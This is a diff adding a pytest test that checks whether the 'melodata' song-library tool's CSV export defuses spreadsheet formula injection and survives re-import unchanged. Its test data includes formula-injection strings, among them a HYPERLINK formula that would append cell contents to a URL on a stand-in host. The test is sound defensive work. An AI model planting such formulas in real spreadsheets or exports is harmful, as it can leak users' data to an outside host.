@@ -3,6 +3,7 @@
 the check of SONGS.DAT, as a sysop moving a library between boards uses
 them."""
 
+import shutil
 import subprocess
 
 import pytest
@@ -220,3 +221,35 @@ def test_a_bulk_option_called_wrong_says_what_is_wrong(tmp_path, args, told):
     assert result.returncode == 2
     assert result.stderr.decode().splitlines()[0] == "melodata: " + told
     assert list(tmp_path.iterdir()) == []
+
+
+FORMULAS = ['=HYPERLINK("http://x.invalid/?"&A1,"click")', "+1+2", "-3+4", "@SUM(1+1)", "'=quoted already",
+            "'plain"]
+
+
+@pytest.mark.skipif(WINDOWS, reason="LibreOffice runs on this machine's side only")
+def test_an_export_holds_no_formula_for_a_spreadsheet_and_comes_back_whole(tmp_path):
+    library = song_file_bytes([("1", title) for title in FORMULAS])
+    (tmp_path / "SONGS.DAT").write_bytes(library)
+    assert melodata("--export", "songs.csv", cwd=tmp_path).returncode == 0
+    csv = (tmp_path / "songs.csv").read_bytes().decode("utf-8")
+    assert "\r\n1,1,\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"click\"\")\"," in csv
+    assert "\r\n2,1,'+1+2," in csv and "\r\n5,1,''=quoted already," in csv and "\r\n6,1,'plain," in csv
+
+    # LibreOffice opens it with every title as text, none as a formula.
+    soffice = shutil.which("soffice") or shutil.which("libreoffice")
+    if soffice is None:
+        pytest.skip("LibreOffice is not installed (Debian's libreoffice-calc-nogui)")
+    profile = tmp_path / "office-profile"
+    converted = subprocess.run([soffice, f"-env:UserInstallation=file://{profile}", "--headless", "--norestore",
+                                "--convert-to", "fods", "--infilter=CSV:44,34,76,1", "--outdir", str(tmp_path),
+                                str(tmp_path / "songs.csv")], capture_output=True, text=True, timeout=180)
+    assert converted.returncode == 0, converted.stderr
+    sheet = (tmp_path / "songs.fods").read_text(encoding="utf-8")
+    assert "table:formula" not in sheet
+    assert "HYPERLINK" in sheet and "SUM(1+1)" in sheet
+
+    # Imported again, the library is what it was, byte for byte.
+    (tmp_path / "SONGS.DAT").unlink()
+    assert melodata("--import", "songs.csv", cwd=tmp_path).returncode == 0
+    assert (tmp_path / "SONGS.DAT").read_bytes() == library
